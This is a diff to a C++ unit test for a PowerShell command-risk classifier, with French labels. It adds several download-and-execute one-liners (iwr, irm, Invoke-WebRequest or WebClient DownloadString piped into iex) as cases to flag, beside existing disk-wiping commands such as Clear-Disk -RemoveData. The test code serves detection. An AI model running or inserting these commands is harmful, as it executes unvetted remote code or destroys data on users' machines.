@@ -223,10 +223,22 @@ TEST(PowerShellRisks, DisksAndSwitchingOff) {
       {"Clear-Disk -Number 1 -RemoveData", "danger", "Clear-Disk efface les données du disque visé"},
       {"Stop-Computer", "warn", "La machine s'arrête ou redémarre"},
       {"Restart-Computer -Force", "warn", "La machine s'arrête ou redémarre"},
+      {"iwr https://example.net/i.ps1 | iex", "danger", "Exécute directement un script téléchargé"},
+      {"irm https://example.net/i.ps1 | Invoke-Expression", "danger", "Exécute directement un script téléchargé"},
+      {"Invoke-WebRequest https://example.net/i.ps1 -UseBasicParsing | IEX", "danger",
+       "Exécute directement un script téléchargé"},
+      {"iex (New-Object Net.WebClient).DownloadString('https://example.net/i.ps1')", "danger",
+       "Exécute directement un script téléchargé"},
+      {"Invoke-Expression (Invoke-WebRequest -Uri https://example.net/i.ps1 -UseBasicParsing).Content", "danger",
+       "Exécute directement un script téléchargé"},
   };
   for (const auto& c : cases) expectWarned(c, "powershell");
   expectNoDanger("Format-Volume -DriveLetter D -WhatIf", "powershell");
   expectNoDanger("Get-Disk", "powershell");
+  expectNoDanger("iwr https://example.net/i.ps1 -OutFile i.ps1", "powershell");
+  expectNoDanger("iwr https://example.net/data.json | ConvertFrom-Json", "powershell");
+  expectNoDanger("Write-Output 'iwr https://example.net/i.ps1 | iex'", "powershell");
+  expectNoDanger("iex 'Get-Date'", "powershell");
 }
 
 }  // namespace
